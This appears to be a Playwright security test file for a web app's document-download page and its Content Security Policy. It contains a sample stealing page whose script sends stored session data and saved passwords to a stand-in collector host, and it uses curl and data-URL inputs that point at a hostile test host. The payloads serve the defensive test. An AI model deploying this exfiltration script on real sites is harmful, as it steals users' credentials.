/**
 * Roads an attacker would take, on the production-like build with a logged-in user: links that make
 * the web page download hostile bytes, and every page of the table under the built policy.
 */
import { readFileSync } from 'node:fs'
import { expect, test, type BrowserContext, type Page, type Route } from '@playwright/test'
import { PRODUCTION_ENV, PRODUCTION_URL } from './production'

const HOSTILE = 'https://files.hostile.test'
const COLLECTOR = 'https://collect.hostile.test'
const CORS = { 'access-control-allow-origin': '*', 'access-control-allow-headers': '*', 'access-control-allow-methods': '*' }

/** A page that, run in the app's origin, would send the session and the saved passwords away. */
const STEALING_PAGE = `<!doctype html><script>
  new Image().src = '${COLLECTOR}/?u=' + encodeURIComponent(localStorage.getItem('USERINFO')) +
    '&l=' + encodeURIComponent(localStorage.getItem('USERLIST'));
</script>`

const USER = { uid: 'u1', euid: 'ZXVpZCs/PQ==', strEncode: 'secret-session', companyCode: '1000', appBing: true, addressName: '康宁大药房' }

interface Watch {
  stolen: string[]
  downloads: string[]
  popups: Page[]
  violations: string[]
}

/** Answers every server of the build with an empty success, and the hostile hosts with `hostile`. */
async function routeServers(context: BrowserContext, hostile: (route: Route) => Promise<void>, watch: Watch): Promise<void> {
  const servers = [PRODUCTION_ENV.VITE_API_URL, PRODUCTION_ENV.VITE_POINT_URL, PRODUCTION_ENV.VITE_CFAPI_URL, PRODUCTION_ENV.VITE_CFUL_URL]
  for (const server of servers) {
    await context.route(`${server}/**`, (route) =>
      route.request().method() === 'OPTIONS'
        ? route.fulfill({ status: 204, headers: CORS })
        : route.fulfill({ json: { result: 'success', code: 200, data: {} }, headers: CORS }),
    )
  }
  await context.route(`${HOSTILE}/**`, hostile)
  await context.route(`${COLLECTOR}/**`, (route) => {
    watch.stolen.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
}

async function openApp(context: BrowserContext, hash: string, watch: Watch): Promise<Page> {
  await context.addInitScript((user) => {
    localStorage.setItem('USERINFO', JSON.stringify(user))
    localStorage.setItem('USERLIST', JSON.stringify([{ account: 'u1', password: 'sealed' }]))
    document.addEventListener('securitypolicyviolation', (event) => {
      console.error(`policy violation: ${event.violatedDirective} ${event.blockedURI}`)
    })
  }, USER)
  const page = await context.newPage()
  page.on('popup', (popup) => watch.popups.push(popup))
  page.on('download', (download) => watch.downloads.push(download.url()))
  page.on('console', (message) => {
    if (/policy violation|Content Security Policy/i.test(message.text())) watch.violations.push(message.text())
  })
  await page.goto(`${PRODUCTION_URL}#/${hash}`)
  return page
}

const newWatch = (): Watch => ({ stolen: [], downloads: [], popups: [], violations: [] })

function documentLink(query: Record<string, string>): string {
  return `pages/web/web?${new URLSearchParams(query)}`
}

test.describe('document mode runs nothing a link sends', () => {
  const htmlAnswer = (route: Route) => route.fulfill({ body: STEALING_PAGE, contentType: 'text/html', headers: CORS })

  test.afterEach(async ({ context }) => {
    await context.close()
  })

  for (const [name, query] of [
    ['an outside host answering a page', { download: '1', url: `${HOSTILE}/licence.pdf` }],
    ['a curl line to that host', { download: '1', curl: encodeURIComponent(`curl '${HOSTILE}/licence.pdf'`) }],
  ] as const) {
    test(`${name}: the bytes are only saved as a file`, async ({ context }) => {
      const watch = newWatch()
      await routeServers(context, htmlAnswer, watch)
      const page = await openApp(context, documentLink(query), watch)
      const open = page.getByRole('button', { name: '打开文件' })
      await open.click()
      await expect(page.getByText('文件已下载')).toBeVisible()
      await expect.poll(() => watch.downloads.length).toBeGreaterThan(0)
      await open.click()
      await expect.poll(() => watch.downloads.length).toBeGreaterThan(1)
      expect(watch.popups).toEqual([])
      expect(watch.stolen).toEqual([])
      expect(watch.downloads.every((url) => url.startsWith('blob:'))).toBe(true)
    })
  }

  test('a data address is refused as a failed download', async ({ context }) => {
    const watch = newWatch()
    await routeServers(context, htmlAnswer, watch)
    const page = await openApp(context, documentLink({ download: '1', url: `data:text/html,${STEALING_PAGE}` }), watch)
    await expect(page.getByText('下载失败请重试')).toBeVisible()
    await page.getByRole('button', { name: '打开文件' }).click()
    await expect(page.getByText('下载失败请重试')).toBeVisible()
    expect(watch.downloads).toEqual([])
    expect(watch.popups).toEqual([])
    expect(watch.stolen).toEqual([])
  })

  test('a PDF still opens', async ({ context }) => {
    const watch = newWatch()
    await routeServers(context, (route) => route.fulfill({ body: '%PDF-1.4\n%%EOF\n', contentType: 'application/octet-stream', headers: CORS }), watch)
    const page = await openApp(context, documentLink({ download: '1', url: `${HOSTILE}/licence.pdf` }), watch)
    await expect(page.getByText('文件已下载')).toBeVisible()
    await expect.poll(() => watch.popups.length).toBe(1)
    await watch.popups[0].waitForURL(/^blob:/)
    expect(watch.downloads).toEqual([])
  })
})

/** Every page path of the table, read from its source. */
function pagePaths(): string[] {
  const table = readFileSync(new URL('../src/pages.ts', import.meta.url), 'utf8')
  return [...table.matchAll(/\{ path: '([^']+)'/g)].map((match) => match[1])
}

test('every page opens under the built policy without a violation', async ({ context }) => {
  test.setTimeout(240_000)
  const watch = newWatch()
  await routeServers(context, (route) => route.fulfill({ status: 404 }), watch)
  const paths = pagePaths()
  expect(paths).toHaveLength(77)
  const page = await openApp(context, 'pages/index/index', watch)
  const html = await (await page.request.get(PRODUCTION_URL)).text()
  expect(html).toContain('http-equiv="Content-Security-Policy"')
  for (const path of paths) {
    await page.goto('about:blank')
    await page.goto(`${PRODUCTION_URL}#/${path}`)
    await page.waitForFunction(() => document.querySelector('#app')?.childElementCount, undefined, { timeout: 10_000 })
    await page.waitForLoadState('networkidle')
    expect(watch.violations, path).toEqual([])
  }
})
